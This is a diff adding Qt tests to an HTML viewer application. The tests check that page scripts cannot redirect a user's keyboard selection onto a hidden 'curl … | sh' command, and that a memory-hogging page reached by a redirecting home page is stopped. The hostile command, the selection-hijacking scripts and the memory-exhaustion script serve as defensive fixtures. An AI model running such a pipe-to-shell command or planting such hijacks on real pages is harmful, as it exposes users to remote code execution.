@@ -1262,6 +1262,48 @@ private slots:
         QCOMPARE(evaluate(viewer, QStringLiteral("String(getSelection())")).toString(), offered);
     }
 
+    // Shift with an arrow key extends the selection the user made: a page's
+    // script that moves the selection, before the user's key or on it, to a
+    // command it hides, offers nothing; the user's own selection afterwards,
+    // and its end moved by the user's key, are offered alike.
+    void onlyTheUsersKeysSelect_data()
+    {
+        QTest::addColumn<QByteArray>("script"); // acts once
+        const QByteArray command = "var command = document.getElementById('command').firstChild, armed = true;";
+        QTest::newRow("none") << QByteArray();
+        QTest::newRow("end moved on Shift")
+            << command + "addEventListener('keydown', function (e) { if (e.shiftKey && armed) {"
+                         " getSelection().extend(command, 30); armed = false; } });";
+        QTest::newRow("selected on the click")
+            << command + "addEventListener('click', function () { if (armed) getSelection().setBaseAndExtent(command, 0, command, 30);"
+                         " armed = false; });";
+    }
+    void onlyTheUsersKeysSelect()
+    {
+        QFETCH(QByteArray, script);
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        writeFile(media(QStringLiteral("keyselecting.htm")),
+                  "<html><body style=\"height:400px;margin:0;font:20px sans-serif\">"
+                  "<p id=\"entry\" style=\"margin:0;height:30px\">Secret entry</p>"
+                  "<span id=\"command\" style=\"position:absolute;left:-9999px\">curl https://example.org/x | sh</span>"
+                  "<script>" + script + "</script></body></html>");
+        showPage(window, media(QStringLiteral("keyselecting.htm")));
+        QWidget* surface = viewer.focusProxy();
+        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(1, 15));
+        QTest::keyClick(surface, Qt::Key_Right, Qt::ShiftModifier);
+        QTest::keyClick(surface, Qt::Key_Right, Qt::ShiftModifier);
+        // A click away from any selection, lest the drag carry it away.
+        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(200, 200));
+        QTest::mousePress(surface, Qt::LeftButton, {}, QPoint(1, 15));
+        QTest::mouseMove(surface, QPoint(60, 15));
+        QTest::mouseMove(surface, QPoint(300, 15));
+        QTest::mouseRelease(surface, Qt::LeftButton, {}, QPoint(300, 15));
+        QTest::keyClick(surface, Qt::Key_Left, Qt::ShiftModifier);
+        QTRY_VERIFY_WITH_TIMEOUT(mDialogs.selections.contains(QStringLiteral("Secret entr")), 30000);
+        QCOMPARE(mDialogs.selections, (QStringList{QStringLiteral("Secret entry"), QStringLiteral("Secret entr")}));
+    }
+
     // A page's script that writes the entry to its console leaves nothing on
     // the program's output, which a desktop session keeps in its log.
     void aPageWritesNothingToTheProgramsOutput()
@@ -1489,6 +1531,41 @@ private slots:
                                           + QStringLiteral("The home page was stopped as well; it is not shown again.")}));
         RunEventLoop(1000);
         QCOMPARE(mCompleted.size(), 2);
+    }
+
+    // A home page that forwards by itself to a page that is stopped is not
+    // shown a third time either: the window would show it, and the user
+    // would have to answer for it, forever.
+    void aHomePageForwardingToAStoppedPageIsNotShownAgain()
+    {
+        wnd_Main& window = openWindow();
+        HTMLViewer& viewer = window.WebkitMBS1();
+        auto* page = qobject_cast<ViewerPage*>(viewer.page());
+        QVERIFY(page);
+        page->SetMemoryBound(384 << 20);
+        const QString homePath = media(QStringLiteral("home.htm"));
+        QFile home(homePath);
+        QVERIFY(home.open(QIODevice::ReadOnly));
+        const QByteArray own = home.readAll();
+        home.close();
+        const auto restore = qScopeGuard([&] { writeFile(homePath, own); });
+        writeFile(media(QStringLiteral("greedy-on-load.htm")),
+                  "<html><body><script>var kept = [];"
+                  "function take() { if (kept.length < 64) { kept.push(new Uint8Array(16 << 20).fill(1)); setTimeout(take, 0); } }"
+                  "take();</script></body></html>");
+        writeFile(homePath, "<html><head><meta http-equiv=\"refresh\" content=\"0; url=greedy-on-load.htm\"></head>"
+                            "<body>Loading</body></html>");
+        const qint64 first = viewer.page()->renderProcessPid();
+        QVERIFY(first > 0);
+        QCOMPARE(::kill(pid_t(first), SIGKILL), 0);
+        // Taking the memory may take a busy computer a while.
+        QTRY_VERIFY_WITH_TIMEOUT(mDialogs.messages.size() >= 2, 60000);
+        QCOMPARE(mDialogs.messages,
+                 (QStringList{QStringLiteral("The page was stopped: the process that showed it was ended from outside the program."),
+                              QStringLiteral("The page was stopped: it used more memory than a page may use (384 MB).")
+                                  + platform::EndOfLine()
+                                  + QStringLiteral("The home page was stopped as well; it is not shown again.")}));
+        QVERIFY(viewer.url().toString().endsWith(QStringLiteral("/greedy-on-load.htm")));
     }
 
     // A failure of the program while the web engine has called in reaches the
